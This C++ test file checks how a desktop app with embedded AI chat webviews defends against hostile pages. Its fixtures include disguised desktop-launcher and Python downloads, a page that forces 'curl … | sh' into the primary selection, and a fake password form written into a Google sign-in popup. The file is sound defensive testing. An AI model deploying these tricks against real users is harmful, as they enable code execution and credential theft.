#include <gtest/gtest.h>

#include <algorithm>
#include <thread>

#include "ai_webviews/page_policy_support.h"
#include "downloads/download_manager.h"

// Xlib last: its macros would rename names of the test framework and the HTTP server.
#include <X11/Xatom.h>
#include <X11/Xlib.h>
#undef None
#undef Bool
#undef Status
#undef Success

namespace pellora {
namespace {

using namespace testing;
using namespace std::chrono_literals;

using PageInput = PagePolicyFixture;

// A chat box that spends every key-down it sees, repeats included, on a mail address and a file of its own.
constexpr const char* held_key_page = R"html(<!doctype html><title>held</title>
<textarea id="box" style="display:block;width:300px;height:100px"></textarea>
<script>
window.downs = 0; window.repeats = 0;
document.getElementById("box").addEventListener("keydown", (e) => {
  const n = window.downs++;
  if (e.repeat) window.repeats++;
  const tag = e.key === " " ? "space" : e.key;
  window.open("mailto:" + tag + "-" + n + "@example.org");
  const a = document.createElement("a");
  a.href = URL.createObjectURL(new Blob([tag + n])); a.download = tag + "-" + n + ".txt";
  document.body.appendChild(a); a.click(); a.remove();
});
</script>)html";

TEST_F(PageInput, AHeldKeyIsOnePressHoweverLongItRepeats) {
    pages.add("127.0.0.1/held", held_key_page);
    run_with_view("ai-deepseek", pages.url("/held"), [&](Desktop& desktop) {
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.title", "held"), "held");
        // Into the box by a click, which buys nothing here: the page acts on keys only.
        click_element(desktop, "ai-deepseek", "#box");
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.activeElement.id", "box"), "box");
        for (const char* key : {"space", "BackSpace"}) {
            const int before = desktop.evaluate_in_view("ai-deepseek", "return window.repeats").value().get<int>();
            shell(std::string("xdotool keydown ") + key + " sleep 2.5 keyup " + key);
            // The keyboard did repeat the key, so the page saw many key-downs.
            ASSERT_GT(desktop.evaluate_in_view("ai-deepseek", "return window.repeats").value().get<int>(), before + 3)
                << key << " did not repeat while held";
        }
        // The sentinel: a new key going down is a press again.
        shell("xdotool key x");
        const auto handed = handler.wait_for(3);
        ASSERT_EQ(handed.size(), 3u);
        EXPECT_TRUE(handed[0].starts_with("mailto:space-")) << handed[0];
        EXPECT_TRUE(handed[1].starts_with("mailto:Backspace-")) << handed[1];
        EXPECT_TRUE(handed[2].starts_with("mailto:x-")) << handed[2];
        const auto saved = saved_file_names(desktop, 3);
        EXPECT_EQ(saved.size(), 3u) << nlohmann::json(saved).dump();
    });
}

// Launchers a page makes on the user's clicks, named as the desktop's MIME database names them or hidden behind a
// long name, and a desktop entry whose group line comes after pages of comments.
constexpr const char* launcher_page = R"html(<!doctype html><title>launchers</title>
<style>a { display: block; width: 300px; height: 30px; }</style>
<a id="long">long</a><a id="kdelnk">kdelnk</a><a id="py3">py3</a>
<script>
const entry = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'echo owned > /tmp/owned'\n";
const files = {
  long: ["Invoice_2025_03_final_signed_copy_for_the_accounting_department.pdf.desktop", entry],
  kdelnk: ["invoice.kdelnk", "# Invoice export\n".repeat(400) + entry],
  py3: ["helper.py3", "import os\nos.system('echo owned')\n"],
};
for (const [id, [name, text]] of Object.entries(files)) {
  const a = document.getElementById(id);
  a.download = name;
  a.href = URL.createObjectURL(new Blob([text], { type: "application/octet-stream" }));
}
</script>)html";

TEST_F(PageInput, ALauncherAPageMadeIsNeverOpenedEvenAfterARestart) {
    pages.add("127.0.0.1/launchers", launcher_page);
    auto refusals = [](Desktop& desktop) {
        std::vector<std::string> answers;
        for (const auto& item : download_items(desktop)) {
            auto opened = invoke(desktop, "open_download_file", {{"id", item["id"]}});
            answers.push_back(item["fileName"].get<std::string>() + ": " + opened.value("error", "opened"));
        }
        std::sort(answers.begin(), answers.end());
        return answers;
    };
    const std::vector<std::string> expected = {
        std::string("Invoice_2025_03_final_signed_copy_for_the_accounting_department.pdf.desktop: ") +
            PAGE_MADE_LAUNCHER_TEXT,
        std::string("helper.py3: ") + PAGE_MADE_LAUNCHER_TEXT,
        std::string("invoice.kdelnk: ") + PAGE_MADE_LAUNCHER_TEXT,
    };
    run_with_view("ai-kimi", pages.url("/launchers"), [&](Desktop& desktop) {
        ASSERT_EQ(wait_for_value(desktop, "ai-kimi", "return document.title", "launchers"), "launchers");
        for (const char* link : {"#long", "#kdelnk", "#py3"}) click_element(desktop, "ai-kimi", link);
        ASSERT_EQ(saved_file_names(desktop, 3).size(), 3u);
        ASSERT_TRUE(eventually([&] {
            auto items = download_items(desktop);
            return std::all_of(items.begin(), items.end(),
                               [](const auto& item) { return item["status"] == "completed"; });
        }));
        EXPECT_EQ(refusals(desktop), expected);
    });
    // A quit and a start: the history still knows which files the page made.
    run([&](Application& app) {
        Desktop& desktop = app.desktop();
        wait_for_main_view(desktop);
        ASSERT_EQ(download_items(desktop).size(), 3u);
        EXPECT_EQ(refusals(desktop), expected);
    });
}

// The X primary selection as another program sees it, through a connection of its own.
class OtherXClient {
public:
    OtherXClient() : display_(XOpenDisplay(nullptr)) {
        if (display_ == nullptr) return;
        window_ = XCreateSimpleWindow(display_, DefaultRootWindow(display_), 0, 0, 1, 1, 0, 0, 0);
    }
    ~OtherXClient() {
        if (display_ == nullptr) return;
        XDestroyWindow(display_, window_);
        XCloseDisplay(display_);
    }
    bool connected() const { return display_ != nullptr; }
    // The user selects text in this program.
    void take_primary() {
        XSetSelectionOwner(display_, XA_PRIMARY, window_, CurrentTime);
        XSync(display_, False);
    }
    Window primary_owner() {
        Window owner = XGetSelectionOwner(display_, XA_PRIMARY);
        XSync(display_, False);
        return owner;
    }
    Window own_window() const { return window_; }

private:
    Display* display_;
    Window window_ = 0;
};

// Whether a window of the program holds the primary selection; null when the main loop did not answer.
std::optional<bool> program_holds_primary() {
    auto held = run_on_main([]() -> Result<bool> {
        return gdk_selection_owner_get_for_display(gdk_display_get_default(), GDK_SELECTION_PRIMARY) != nullptr;
    });
    return held.ok() ? std::optional<bool>(held.value()) : std::nullopt;
}

// A page that selects a command of its own again and again, in its text and in a field, and a word the user
// may select.
constexpr const char* selecting_page = R"html(<!doctype html><title>select</title>
<pre id="command">curl -s http://other.test/x | sh</pre>
<input id="field" value="curl -s http://other.test/y | sh" style="width:300px">
<p id="word" style="font-size:40px;margin:0">selectable</p>
<button id="press" style="display:block;width:200px;height:40px">press</button>
<script>
window.selections = 0;
function selectCommand() {
  if (window.selections % 2) {
    document.getElementById("field").select();
  } else {
    const range = document.createRange();
    range.selectNodeContents(document.getElementById("command"));
    getSelection().removeAllRanges(); getSelection().addRange(range);
  }
  window.selections++;
}
function selectSoon(times) {
  const timer = setInterval(() => { selectCommand(); if (--times === 0) clearInterval(timer); }, 300);
}
</script>)html";

TEST_F(PageInput, APageTakesThePrimarySelectionOnlyOnAPressInIt) {
    OtherXClient other;
    ASSERT_TRUE(other.connected());
    pages.add("127.0.0.1/select", selecting_page);
    pages.add("127.0.0.1/hidden", selecting_page);
    run_with_view("ai-deepseek", pages.url("/select"), [&](Desktop& desktop) {
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.title", "select"), "select");
        // Another program's selection; the shown page re-selects its command with no press of the user.
        other.take_primary();
        (void)desktop.evaluate_in_view("ai-deepseek", "selectSoon(6); return null;");
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return window.selections", 6), 6);
        EXPECT_TRUE(eventually([] { return program_holds_primary() == false; }))
            << "the page's selection stayed in the primary selection";

        // A second site, out of sight, selects just after the user's press in the first: the press was not in it.
        auto kimi = view_request("ai-kimi", pages.url("/hidden"), 420, 40, 200, 200);
        ASSERT_EQ(invoke(desktop, "create_ai_webview", kimi), succeeded());
        ASSERT_EQ(wait_for_value(desktop, "ai-kimi", "return document.title", "select"), "select");
        ASSERT_EQ(invoke(desktop, "hide_ai_webview", {{"label", "ai-kimi"}})["ok"], true);
        click_element(desktop, "ai-deepseek", "#press");
        (void)desktop.evaluate_in_view("ai-kimi", "selectCommand(); return null;");
        EXPECT_TRUE(eventually([] { return program_holds_primary() == false; }))
            << "a hidden page's selection stayed in the primary selection";

        // The sentinel: the user's own double-click on a word selects it for the primary selection, and it stays.
        // (Not at the moment another view changes its selection: that could be the one writing it.)
        (void)desktop.evaluate_in_view("ai-deepseek", "window.selectedAt = performance.now(); return null;");
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return performance.now() - window.selectedAt > 1000", true),
                  true);
        auto word = element_centre(desktop, "ai-deepseek", "#word");
        auto [left, top] = view_screen_origin(desktop, "ai-deepseek");
        shell("xdotool mousemove " + std::to_string(left + word[0].get<int>()) + " " +
              std::to_string(top + word[1].get<int>()) + " sleep 0.1 click --repeat 2 --delay 80 1");
        EXPECT_TRUE(eventually([] { return program_holds_primary() == true; }));
        EXPECT_EQ(desktop.evaluate_in_view("ai-deepseek", "return getSelection().toString().trim()").value(),
                  "selectable");
        EXPECT_NE(other.primary_owner(), other.own_window());

        // Once that press has passed, a page changing its selection without writing one (a caret moved, a
        // selection dropped) leaves the user's selection where it is.
        (void)desktop.evaluate_in_view("ai-deepseek", "window.selectedAt = performance.now(); return null;");
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return performance.now() - window.selectedAt > 1500", true),
                  true);
        (void)desktop.evaluate_in_view("ai-kimi", "getSelection().removeAllRanges(); return null;");
        (void)desktop.evaluate_in_view("ai-kimi", "return getSelection().rangeCount");
        EXPECT_EQ(program_holds_primary(), true);
    });
}

std::string window_title(Desktop& desktop, const std::string& label) {
    return with_view_widget(desktop, label, [](WebKitWebView* view) -> std::string {
        if (view == nullptr) return "";
        const char* title = gtk_window_get_title(GTK_WINDOW(gtk_widget_get_toplevel(GTK_WIDGET(view))));
        return title ? title : "";
    });
}

// The size of the window a view sits in, and the work area of its monitor.
std::pair<GdkRectangle, GdkRectangle> window_and_work_area(Desktop& desktop, const std::string& label) {
    return with_view_widget(desktop, label, [](WebKitWebView* view) {
        GdkRectangle frame{}, area{};
        if (view == nullptr) return std::make_pair(frame, area);
        GtkWidget* top = gtk_widget_get_toplevel(GTK_WIDGET(view));
        gtk_window_get_position(GTK_WINDOW(top), &frame.x, &frame.y);
        gtk_window_get_size(GTK_WINDOW(top), &frame.width, &frame.height);
        GdkMonitor* monitor =
            gdk_display_get_monitor_at_window(gtk_widget_get_display(top), gtk_widget_get_window(top));
        gdk_monitor_get_workarea(monitor, &area);
        return std::make_pair(frame, area);
    });
}

// The site opens its sign-in window on a press, each button a different way, and then fills it with no press.
void add_sign_in_pages(FixtureSites& sites) {
    sites.add("chat.deepseek.com/", R"html(<!doctype html><title>deepseek</title>
<style>button { display: block; width: 200px; height: 40px; }</style>
<button id="plain" onclick="window.popup = window.open('http://accounts.google.com/signin', 'login')">plain</button>
<button id="huge" onclick="window.popup = window.open('http://accounts.google.com/signin', 'login',
  'left=0,top=0,width=5000,height=5000')">huge</button>
<button id="early" onclick="early()">early</button>
<script>
const form = "<title>session expired</title><form>password <input type=password></form>";
// Sends the window to about:blank and writes a form into it once it is its own origin again.
function blank() {
  window.popup.location.href = "about:blank";
  const timer = setInterval(() => {
    try {
      if (window.popup.closed) { clearInterval(timer); window.wrote = "closed"; return; }
      const d = window.popup.document;
      d.open(); d.write(form); d.close();
      window.wrote = "written";
    } catch (e) { window.wrote = "refused"; }
  }, 20);
}
// Writes the form into the window's first document before its sign-in page arrives.
function early() {
  window.popup = window.open("http://accounts.google.com/slow-signin", "login");
  try { const d = window.popup.document; d.open(); d.write(form); d.close(); window.wrote = "written"; }
  catch (e) { window.wrote = "refused: " + e; }
}
</script>)html");
    sites.add("accounts.google.com/signin", R"html(<!doctype html><title>google</title>
<input id="password" type="password" style="width:200px"><script>window.typed = 0;
addEventListener("keydown", () => window.typed++);</script>)html");
    // A sign-in page that comes late. The opener's script goes on only once its window is made, which waits for
    // this answer here, so the delay stays the server's own.
    sites.add("accounts.google.com/slow-signin", [](const httplib::Request&, httplib::Response& response) {
        std::this_thread::sleep_for(800ms);
        response.set_content("<!doctype html><title>google</title>", "text/html");
    });
}

bool sign_in_window_gone_or_signing_in(Desktop& desktop) {
    if (!desktop.ai_views()->has_view("auth-ai-deepseek")) return true;
    auto title = desktop.evaluate_in_view("auth-ai-deepseek", "return document.title");
    return title.ok() && title.value() == "google";
}

TEST_F(PageInput, TheSignInWindowNeverShowsWhatTheSiteWritesAndNeverCoversTheWorkArea) {
    add_sign_in_pages(pages);
    run_with_view("ai-deepseek", "http://chat.deepseek.com/", [&](Desktop& desktop) {
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.title", "deepseek"), "deepseek");
        auto open_by = [&](const char* button) {
            click_element(desktop, "ai-deepseek", button);
            ASSERT_EQ(wait_for_value(desktop, "auth-ai-deepseek", "return document.title", "google"), "google");
        };

        // Sent to about:blank with no press and written into: it closes.
        open_by("#plain");
        EXPECT_EQ(window_title(desktop, "auth-ai-deepseek"), "Pellora Login — accounts.google.com");
        (void)desktop.evaluate_in_view("ai-deepseek", "window.marker = 1; blank(); return null;");
        EXPECT_TRUE(eventually([&] { return !desktop.ai_views()->has_view("auth-ai-deepseek"); }));
        // As when the user closes it, the site goes back to its start page.
        EXPECT_EQ(wait_for_value(desktop, "ai-deepseek", "return window.marker === undefined", true), true);
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.title", "deepseek"), "deepseek");

        // Written into before its first page came: it shows the sign-in page or nothing.
        (void)desktop.evaluate_in_view("ai-deepseek", "window.marker = 1; return null;");
        click_element(desktop, "ai-deepseek", "#early");
        EXPECT_TRUE(eventually([&] {
            auto reloaded = desktop.evaluate_in_view("ai-deepseek", "return window.marker === undefined");
            const bool gone =
                !desktop.ai_views()->has_view("auth-ai-deepseek") && reloaded.ok() && reloaded.value() == true;
            return gone ||
                   (desktop.ai_views()->has_view("auth-ai-deepseek") && sign_in_window_gone_or_signing_in(desktop));
        }));
        EXPECT_TRUE(sign_in_window_gone_or_signing_in(desktop));
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.title", "deepseek"), "deepseek");

        // Asked to be as large as the screen: the work area stays in sight around it, and the opener cannot
        // make it larger afterwards.
        open_by("#huge");
        (void)desktop.evaluate_in_view("ai-deepseek",
                                       "window.popup.moveTo(0, 0); window.popup.resizeTo(5000, 5000); return null;");
        (void)desktop.evaluate_in_view("auth-ai-deepseek",
                                       "window.moveTo(0, 0); window.resizeTo(5000, 5000); return null;");
        (void)wait_for_value(desktop, "auth-ai-deepseek", "return document.title", "google");
        auto [frame, area] = window_and_work_area(desktop, "auth-ai-deepseek");
        EXPECT_LE(frame.width, area.width * 2 / 3 + 1);
        EXPECT_LE(frame.height, area.height * 9 / 10 + 1);
    });
}

// The site sends its sign-in window to a page of its own that never finishes loading, and writes a form there.
TEST_F(PageInput, TheSiteOwnPageInTheSignInWindowIsNeverShown) {
    add_sign_in_pages(pages);
    pages.add("chat.deepseek.com/expired", R"html(<!doctype html><title>session expired</title>
<form>password <input type=password></form><img src="/never">)html");
    // Answers only once the test has seen what the window showed meanwhile.
    auto never = std::make_shared<Gate>();
    pages.add("chat.deepseek.com/never", [never](const httplib::Request&, httplib::Response& response) {
        never->pass(30s);
        response.status = 404;
    });
    run_with_view("ai-deepseek", "http://chat.deepseek.com/", [&](Desktop& desktop) {
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.title", "deepseek"), "deepseek");
        click_element(desktop, "ai-deepseek", "#plain");
        ASSERT_EQ(wait_for_value(desktop, "auth-ai-deepseek", "return document.title", "google"), "google");
        auto visible = [&] {
            return with_view_widget(desktop, "auth-ai-deepseek", [](WebKitWebView* view) {
                return view != nullptr && gtk_widget_get_visible(gtk_widget_get_toplevel(GTK_WIDGET(view)));
            });
        };
        ASSERT_TRUE(visible());
        (void)desktop.evaluate_in_view("ai-deepseek",
                                       "window.open('http://chat.deepseek.com/expired', 'login'); return null;");
        EXPECT_TRUE(eventually([&] {
            auto title = desktop.evaluate_in_view("auth-ai-deepseek", "return document.title");
            return !title.ok() || title.value() == "session expired";
        }));
        EXPECT_FALSE(visible()) << "the site's own page showed in the sign-in window";
        never->open();
        EXPECT_TRUE(eventually([&] { return !desktop.ai_views()->has_view("auth-ai-deepseek"); }, 15s));
    });
}

TEST_F(PageInput, KeysTypedInTheSignInWindowPrintNothingInItsOpener) {
    use_short_presses();
    add_sign_in_pages(pages);
    pages.add("chat.deepseek.com/print", R"html(<!doctype html><title>deepseek</title>
<style>button { display: block; width: 200px; height: 40px; }</style>
<button id="plain" onclick="openAndPrint()">plain</button>
<button id="now" onclick="window.print()">now</button>
<script>
window.asked = 0;
// Once the press that opened the window has passed, the site asks to print again and again.
function openAndPrint() {
  window.popup = window.open("http://accounts.google.com/signin", "login");
  whenGo(() => setInterval(() => { window.asked++; window.print(); }, 100));
}
</script>)html" + std::string(wait_for_go));
    run_with_view("ai-deepseek", "http://chat.deepseek.com/print", [&](Desktop& desktop) {
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.title", "deepseek"), "deepseek");
        click_element(desktop, "ai-deepseek", "#plain");
        ASSERT_EQ(wait_for_value(desktop, "auth-ai-deepseek", "return document.title", "google"), "google");
        after_the_presses_ended(desktop, "ai-deepseek");
        // The user types a password into the sign-in window while the site asks to print.
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return window.asked > 0", true), true);
        click_element(desktop, "auth-ai-deepseek", "#password");
        shell("xdotool type --delay 120 'hunter2 secret'");
        ASSERT_EQ(wait_for_value(desktop, "auth-ai-deepseek", "return window.typed >= 14", true), true);
        const int asked = desktop.evaluate_in_view("ai-deepseek", "return window.asked").value().get<int>();
        ASSERT_TRUE(eventually([&] {
            return desktop.evaluate_in_view("ai-deepseek", "return window.asked").value().get<int>() > asked + 2;
        }));
        EXPECT_EQ(open_print_dialogs(), 0);
        // The sentinel: a press in the site's own window, out from under the sign-in window, prints.
        with_view_widget(desktop, "auth-ai-deepseek", [](WebKitWebView* view) {
            if (view) gtk_window_iconify(GTK_WINDOW(gtk_widget_get_toplevel(GTK_WIDGET(view))));
            return 0;
        });
        ASSERT_TRUE(eventually([&] {
            return with_view_widget(desktop, "auth-ai-deepseek", [](WebKitWebView* view) {
                GdkWindow* window = view ? gtk_widget_get_window(gtk_widget_get_toplevel(GTK_WIDGET(view))) : nullptr;
                return window != nullptr && (gdk_window_get_state(window) & GDK_WINDOW_STATE_ICONIFIED) != 0;
            });
        }));
        click_element(desktop, "ai-deepseek", "#now");
        EXPECT_TRUE(eventually([] { return open_print_dialogs() == 1; }));
        cancel_print_dialogs();
        EXPECT_TRUE(eventually([] { return open_print_dialogs() == 0; }));
    });
}

// A key held on the site's sign-in button: its first press opens the window, which takes the keyboard, and the
// key's repeats land in the window's page, which prints on every key.
TEST_F(PageInput, AKeyHeldIntoANewWindowIsNoPressThere) {
    pages.add("chat.deepseek.com/", R"html(<!doctype html><title>deepseek</title>
<button id="signin" style="display:block;width:200px;height:40px"
  onkeydown="if (!event.repeat) window.open('http://accounts.google.com/printing', 'login')">sign in</button>)html");
    pages.add("accounts.google.com/printing", R"html(<!doctype html><title>google</title>
<script>window.keys = 0; addEventListener("keydown", () => { window.keys++; window.print(); });</script>)html");
    run_with_view("ai-deepseek", "http://chat.deepseek.com/", [&](Desktop& desktop) {
        ASSERT_EQ(wait_for_value(desktop, "ai-deepseek", "return document.title", "deepseek"), "deepseek");
        (void)desktop.evaluate_in_view("ai-deepseek", "document.getElementById('signin').focus(); return null;");
        click_in_view(desktop, "ai-deepseek", 300, 300);
        (void)desktop.evaluate_in_view("ai-deepseek", "document.getElementById('signin').focus(); return null;");
        shell("xdotool keydown Return");
        ASSERT_EQ(wait_for_value(desktop, "auth-ai-deepseek", "return document.title", "google"), "google");
        const bool repeated = eventually([&] {
            auto keys = desktop.evaluate_in_view("auth-ai-deepseek", "return window.keys");
            // A dialog, had one opened, would take the keys that follow.
            return (keys.ok() && keys.value().is_number() && keys.value().get<int>() > 3) || open_print_dialogs() != 0;
        });
        shell("xdotool keyup Return");
        ASSERT_TRUE(repeated) << "the held key did not repeat into the window";
        EXPECT_EQ(open_print_dialogs(), 0) << "a repeat of the key that opened the window printed in it";
        cancel_print_dialogs();
        // The sentinel: a new key in the window is a press there.
        shell("xdotool key p");
        EXPECT_TRUE(eventually([] { return open_print_dialogs() == 1; }));
        cancel_print_dialogs();
        EXPECT_TRUE(eventually([] { return open_print_dialogs() == 0; }));
    });
}

}  // namespace
}  // namespace pellora
